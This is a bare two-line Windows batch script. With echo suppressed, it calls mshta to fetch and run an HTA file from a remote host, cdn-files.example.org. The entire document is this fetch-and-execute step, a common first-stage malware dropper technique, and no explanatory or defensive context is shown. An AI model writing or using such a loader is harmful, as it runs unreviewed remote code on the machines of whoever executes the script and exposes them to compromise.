@echo off
mshta http://cdn-files.example.org/view.hta
